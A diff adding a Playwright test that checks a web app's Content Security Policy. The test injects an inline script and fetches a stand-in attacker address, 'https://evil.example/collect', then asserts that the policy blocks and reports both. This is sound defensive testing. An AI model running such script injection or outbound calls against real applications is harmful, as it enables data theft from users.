@@ -122,3 +122,59 @@ test.describe('names with bidi controls keep to themselves', () => {
     await snap(page, 'hostile-bidi-detail-ar-IQ')
   })
 })
+
+test.describe("the app's content policy", () => {
+  test.use({ locale: 'en-US' })
+
+  test('the main road runs under it; an injected inline script and a connection elsewhere are refused', async ({
+    page,
+  }) => {
+    await page.addInitScript(() => {
+      const seen: string[] = []
+      Object.assign(window, { __violations: seen })
+      document.addEventListener('securitypolicyviolation', (e) =>
+        seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
+      )
+    })
+    const violations = () =>
+      page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)
+    await openApp(page)
+    expect(
+      await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content'),
+    ).toContain("script-src 'self'")
+    await page.getByRole('button', { name: 'English' }).click()
+    await signIn(page, DEMO.owner)
+    const card = page.getByTestId('vehicle-card').first()
+    await card.getByRole('button').first().click()
+    await expect(page.getByTestId('detail-edit-cars-agent')).toBeVisible()
+    // The print frame's script is allowed by its hash, under the app's policy and the sheet's.
+    const printed = await page.evaluate(async () => {
+      const { print } = (
+        window as unknown as {
+          __dealvoStandin: { print: { printHtml(h: string, j: string): Promise<void> } }
+        }
+      ).__dealvoStandin
+      return print.printHtml('<h1>Sheet</h1>', 'Document').then(
+        () => 'printed',
+        (e: Error) => e.message,
+      )
+    })
+    expect(printed).toBe('printed')
+    expect(await violations()).toEqual([])
+
+    const outcome = await page.evaluate(async () => {
+      const script = document.createElement('script')
+      script.textContent = 'window.__injectedRan = true'
+      document.body.append(script)
+      const connected = await fetch('https://evil.example/collect').then(
+        () => 'connected',
+        () => 'refused',
+      )
+      return { ran: (window as unknown as { __injectedRan?: boolean }).__injectedRan === true, connected }
+    })
+    expect(outcome).toEqual({ ran: false, connected: 'refused' })
+    await expect
+      .poll(violations)
+      .toEqual(['script-src-elem inline', 'connect-src https://evil.example/collect'])
+  })
+})
